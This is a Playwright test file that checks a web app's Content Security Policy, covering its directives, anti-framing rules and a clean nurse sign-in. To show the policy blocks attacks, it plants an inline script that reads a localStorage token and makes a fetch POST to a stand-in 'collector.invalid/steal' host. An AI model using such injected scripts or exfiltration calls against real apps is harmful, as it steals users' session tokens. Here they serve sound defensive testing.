import assert from 'node:assert/strict';

import type { Page } from 'playwright-core';

import { accounts, e2eTest, seeText, setupApp } from './fixtures';

const app = setupApp();

/** Every policy violation the page reports, as "directive blocked-address". */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  return () =>
    page.evaluate(() => [...(window as unknown as { __violations: string[] }).__violations]);
}

const directives = (policy: string) =>
  Object.fromEntries(
    policy.split(';').map((d) => {
      const [name, ...values] = d.trim().split(/\s+/);
      return [name, values];
    }),
  );

e2eTest('the page carries its policy, and the server adds that no site may frame it', async () => {
  const res = await fetch(app.url);
  const header = res.headers.get('content-security-policy') ?? '';
  const html = await res.text();
  const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html)?.[1];
  assert.ok(meta, 'the page has a policy of its own');
  assert.equal(header, `${meta}; frame-ancestors 'none'`);
  const d = directives(meta);
  // This build talks to the server that serves it and frames its site pages from there.
  assert.deepEqual(d['script-src'], ["'self'"]);
  assert.deepEqual(d['connect-src'], ["'self'", 'blob:', 'data:']);
  assert.deepEqual(d['frame-src'], ["'self'"]);
  assert.deepEqual(d['style-src'], ["'self'", "'unsafe-inline'"]);
  assert.deepEqual(d['img-src'], ["'self'", 'data:', 'blob:']);
  assert.deepEqual(d['object-src'], ["'none'"]);
  // Any address of the app, not only "/", is the page with its policy.
  const deep = await fetch(`${app.url}some/screen`);
  assert.equal(deep.headers.get('content-security-policy'), header);
});

e2eTest('an inline script planted in the page does not run, and the app still starts', async () => {
  const page = await app.page({ open: false, plantsViolations: true });
  const violations = await watchViolations(page);
  await page.route(app.url, async (route) => {
    const res = await route.fetch();
    const body = (await res.text()).replace(
      '<div id="root">',
      '<script>window.__planted = localStorage.getItem("token") || "ran"</script><div id="root">',
    );
    await route.fulfill({ response: res, body });
  });
  await page.goto(app.url);
  await page.getByPlaceholder('Enter Mobile number or email').waitFor({ timeout: 20000 });
  assert.equal(await page.evaluate(() => (window as { __planted?: string }).__planted), undefined);
  // Reported once per policy that refuses it: the page's own and the server's header.
  const scripts = (await violations()).filter((v) => v.startsWith('script-src'));
  assert.ok(scripts.length > 0, 'the refusal is reported');
  assert.deepEqual([...new Set(scripts)], ['script-src-elem inline']);

  // A script added later, and a connection to anywhere but the backend, are refused too.
  const later = await page.evaluate(async () => {
    const s = document.createElement('script');
    s.textContent = 'window.__later = 1';
    document.head.appendChild(s);
    let sent = 'sent';
    try {
      await fetch('https://collector.invalid/steal', { method: 'POST', body: 'x' });
    } catch (e) {
      sent = (e as Error).name;
    }
    return { ran: (window as { __later?: number }).__later ?? null, sent };
  });
  assert.deepEqual(later, { ran: null, sent: 'TypeError' });
  assert.ok((await violations()).includes('connect-src https://collector.invalid/steal'));
});

e2eTest('no page, not even one of its own origin, can show the app in a frame', async () => {
  const page = await app.page({ open: false, plantsViolations: true });
  // A page of its own (served on the app's origin: 'none' refuses every framer alike).
  const framer = `${app.url}framer.html`;
  await page.route(framer, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><title>x</title><iframe id="app" src="${app.url}"></iframe>`,
    }),
  );
  const refusals: string[] = [];
  page.on('console', (m) => {
    if (/frame-ancestors/.test(m.text())) refusals.push(m.text());
  });
  await page.goto(framer);
  const child = () => page.frames().find((f) => f !== page.mainFrame());
  for (let i = 0; i < 50 && !child()?.url().startsWith('chrome-error:'); i++) {
    await page.waitForTimeout(200);
  }
  const frame = child();
  assert.match(frame?.url() ?? '', /^chrome-error:/, "the frame shows the browser's refusal");
  // The browser says why, a moment after the frame gave up.
  for (let i = 0; i < 50 && refusals.length === 0; i++) await page.waitForTimeout(200);
  assert.match(refusals[0] ?? '', /frame-ancestors 'none'/);
  assert.equal(await frame?.locator('#root').count(), 0, 'the app did not load in the frame');
});

e2eTest(
  'a nurse signs in and opens her dashboard under the policy without a violation',
  async () => {
    const page = await app.page({ open: false });
    const violations = await watchViolations(page);
    await page.goto(app.url);
    await app.signIn(page, accounts.nurse.phone);
    await seeText(page, 'Available', 20000);
    await page.getByText('Available', { exact: true }).first().click();
    await page.waitForTimeout(1500);
    assert.deepEqual(await violations(), []);
  },
);
